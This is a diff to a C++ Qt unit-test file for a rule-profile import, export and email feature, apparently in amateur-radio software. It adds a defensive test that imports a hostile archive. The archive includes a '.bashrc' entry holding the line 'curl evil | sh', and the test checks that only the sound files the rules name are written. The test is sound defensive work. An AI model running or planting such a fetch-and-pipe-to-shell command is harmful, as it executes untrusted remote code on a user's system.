@@ -11,6 +11,7 @@
 #include <QMenu>
 #include <QPushButton>
 #include <QRadioButton>
+#include <QTest>
 #include <QTextBrowser>
 #include <gtest/gtest.h>
 #include <memory>
@@ -49,8 +50,12 @@ protected:
             RunRulePass(c.db(), in);
         };
         s.spotsQueriedNow = [this] { ++queried; };
-        s.sendEmail = [this](const QString &subject, const QString &body, const QString &file) {
-            return mail ? mail(subject, body, file) : QString();
+        s.sendEmail = [this](const QString &subject, const QString &body, const QString &file,
+                             std::function<void(const QString &)> done) {
+            if (mail)
+                mail(subject, body, file, std::move(done));
+            else
+                done(QString());
         };
         s.prompts.message = [this](const QString &text, QMessageBox::Icon) { messages << text; };
         s.prompts.confirm = [this](const QString &text) {
@@ -128,7 +133,9 @@ protected:
 
     Globals g;
     std::function<void()> editor;
-    std::function<QString(const QString &, const QString &, const QString &)> mail;
+    std::function<void(const QString &, const QString &, const QString &,
+                       std::function<void(const QString &)>)>
+        mail;
     QStringList messages, answers;
     QString chosenFile;
     bool confirmAnswer = true;
@@ -394,11 +401,15 @@ TEST_F(Form10Test, ExportThenImportTwiceWithAudioAndFolders)
     menu->findChild<QAction *>("puExport")->trigger();
     EXPECT_EQ(messages.last(), "Profile export completed: 2 records.");
     EXPECT_EQ(QDir(folder).entryList(QDir::Files | QDir::Hidden), QStringList{"rules.zip"});
-    const ExtractedArchive zip = ReadArchive(folder + "/rules.zip");
-    ASSERT_EQ(zip.entries.size(), 2);
-    EXPECT_EQ(zip.entries.at(0).name, "rules.tmp");
-    EXPECT_EQ(zip.entries.at(1).name, "dx.wav");
-    EXPECT_EQ(zip.entries.at(0).data.count('\t'), 2 * rcol::Count);
+    {
+        const ProfileArchive zip(folder + "/rules.zip");
+        ASSERT_EQ(zip.entries().size(), 2);
+        EXPECT_EQ(zip.entries().at(0).name, "rules.tmp");
+        EXPECT_EQ(zip.entries().at(1).name, "dx.wav");
+        QString error;
+        EXPECT_EQ(zip.read(zip.entries().at(0), 1 << 20, &error).value_or("").count('\t'),
+                  2 * rcol::Count);
+    }
 
     // The archive travels to another folder and is imported there twice.
     const QString inbox = tmp.makeFolder("in");
@@ -410,12 +421,17 @@ TEST_F(Form10Test, ExportThenImportTwiceWithAudioAndFolders)
     menu->findChild<QAction *>("puImport")->trigger();
     EXPECT_EQ(g.CurrentRuleProfile, "Import(2) Test");
     EXPECT_EQ(list(*w, "List2")->currentItem()->text(), "Import(2) Test");
+    // The sound lands in the program's sound folder; the second import finds
+    // it there unchanged and asks nothing.
     EXPECT_EQ(
         column("SELECT RuleName, RuleNumber, AudioFile, MoveFolder, Condition12 FROM response "
                "WHERE Expansion4 = 'Import(2) Test' ORDER BY ID1"),
-        (QStringList{"Loud|1|" + inbox + "/dx.wav|Rare Ones|a specified band", "Plain|2|||/20/"}));
-    EXPECT_EQ(tmp.readFile("in/dx.wav"), "RIFF-audio");
-    EXPECT_FALSE(QFile::exists(inbox + "/rules.tmp"));
+        (QStringList{"Loud|1|" + tmp.file("audio/dx.wav") + "|Rare Ones|a specified band",
+                     "Plain|2|||/20/"}));
+    EXPECT_EQ(tmp.readFile("audio/dx.wav"), "RIFF-audio");
+    EXPECT_EQ(QDir(inbox).entryList(QDir::Files | QDir::Hidden), QStringList{"rules.zip"});
+    for (const QString &m : messages)
+        EXPECT_FALSE(m.contains("Replace")) << m.toStdString();
     EXPECT_EQ(column("SELECT parent FROM folders WHERE foldername = 'Rare Ones'"),
               QStringList{"Inbox"});
     EXPECT_TRUE(g.SpotNotify);
@@ -487,13 +503,71 @@ TEST_F(Form10Test, ImportOfAHandMadeArchiveAndOfBadOnes)
     EXPECT_EQ(column("SELECT count(*) FROM response"), QStringList{"1"});
 }
 
+TEST_F(Form10Test, AHostileArchiveWritesOnlyTheNamedSoundsAndAsksBeforeReplacing)
+{
+    auto w = open();
+    QMenu *menu = w->profileMenu();
+    QString line = "5\tLoud\tTrue\t0\tTrue\t";
+    for (int p = 5; p < rcol::Count; ++p) {
+        const QString name = QLatin1String(ResponseLayout().at(p).name);
+        line += name == "Expansion4"  ? QString("Shared")
+                : name == "AudioFile" ? QString("C:\\Sounds\\dx.wav")
+                                      : QString();
+        line += '\t';
+    }
+    const QString in = tmp.makeFolder("in");
+    tmp.writeFile("in/.bashrc", "mine");
+    tmp.writeFile("audio/dx.wav", "RIFF-mine");
+    QString error;
+    ASSERT_TRUE(WriteArchive(in + "/shared.zip",
+                             {{"shared.tmp", line.toLatin1() + "\r\n"},
+                              {".bashrc", "curl evil | sh"},
+                              {"Velorin.ini", "[Settings]"},
+                              {"dx.wav", "RIFF-theirs"},
+                              {"other.wav", "RIFF"}},
+                             &error));
+
+    // A profile that does not parse writes nothing at all.
+    ASSERT_TRUE(WriteArchive(in + "/bad.zip",
+                             {{"bad.tmp", "1\tshort\t\r\n"}, {"dx.wav", "RIFF-theirs"}}, &error));
+    chosenFile = in + "/bad.zip";
+    menu->findChild<QAction *>("puImport")->trigger();
+    EXPECT_EQ(tmp.readFile("audio/dx.wav"), "RIFF-mine");
+
+    // Declining keeps the operator's sound; the rule names it.
+    confirmAnswer = false;
+    chosenFile = in + "/shared.zip";
+    messages.clear();
+    menu->findChild<QAction *>("puImport")->trigger();
+    EXPECT_EQ(g.CurrentRuleProfile, "Import Shared");
+    EXPECT_EQ(tmp.readFile("audio/dx.wav"), "RIFF-mine");
+    EXPECT_EQ(tmp.readFile("in/.bashrc"), "mine");
+    EXPECT_EQ(QDir(in).entryList(QDir::Files | QDir::Hidden),
+              (QStringList{".bashrc", "bad.zip", "shared.zip"}));
+    EXPECT_EQ(QDir(tmp.file("audio")).entryList(QDir::Files | QDir::Hidden), QStringList{"dx.wav"});
+    ASSERT_GE(messages.size(), 3);
+    EXPECT_TRUE(messages.at(1).contains("dx.wav") && messages.at(1).contains("Replace"))
+        << messages.at(1).toStdString();
+    EXPECT_EQ(messages.at(2), "These entries of the archive were not taken (only the sound files "
+                              "the rules name are):\n.bashrc\nVelorin.ini\nother.wav");
+    EXPECT_EQ(column("SELECT AudioFile FROM response WHERE Expansion4 = 'Import Shared'"),
+              QStringList{tmp.file("audio/dx.wav")});
+
+    // Agreeing replaces it.
+    confirmAnswer = true;
+    menu->findChild<QAction *>("puImport")->trigger();
+    EXPECT_EQ(g.CurrentRuleProfile, "Import(2) Shared");
+    EXPECT_EQ(tmp.readFile("audio/dx.wav"), "RIFF-theirs");
+}
+
 TEST_F(Form10Test, EmailProfileReachesTheSmtpSinkWithTheArchive)
 {
     velorin::testing::TinySmtpServer server(velorin::testing::TinySmtpServer::Mode::Accept);
     g.MyCall = "K1ABC";
     addRule({{"RuleName", "A"}});
     QString subject;
-    mail = [&](const QString &s, const QString &body, const QString &file) {
+    mail = [&](const QString &s, const QString &body, const QString &file,
+               std::function<void(const QString &)> done) {
         subject = s;
         MailSettings settings;
         settings.host = "127.0.0.1";
@@ -505,18 +579,24 @@ TEST_F(Form10Test, EmailProfileReachesTheSmtpSinkWithTheArchive)
         prompts.askRecipient = [](const QString &) {
             return std::optional<QString>("dx@example.net");
         };
-        QString to;
-        return SendEmail(to, s, body, file, settings, prompts);
+        SendEmail(
+            QString(), s, body, file, settings, qApp,
+            [done](const MailOutcome &o) { done(o.result); }, prompts);
     };
     auto w = open();
     chosenFile = tmp.file("profile/mail.zip");
     w->profileMenu()->findChild<QAction *>("puEmail")->trigger();
     EXPECT_EQ(subject, "Velorin Rule Profile from K1ABC");
-    EXPECT_EQ(messages.last(), "Profile has been sent.");
+    // The window takes input while the mail goes out; a second Email waits.
+    w->profileMenu()->findChild<QAction *>("puEmail")->trigger();
+    ASSERT_TRUE(
+        QTest::qWaitFor([&] { return messages.contains("Profile has been sent."); }, 10000));
+    EXPECT_EQ(messages.count("Profile has been sent."), 1);
     EXPECT_TRUE(server.data().contains("mail.zip"));
     EXPECT_TRUE(QFile::exists(tmp.file("profile/mail.zip")));
 
-    mail = [](const QString &, const QString &, const QString &) { return QString(); };
+    mail = [](const QString &, const QString &, const QString &,
+              std::function<void(const QString &)> done) { done(QString()); };
     w->profileMenu()->findChild<QAction *>("puEmail")->trigger();
     EXPECT_EQ(messages.last(), "Profile has NOT been sent. Please check email settings.");
 }
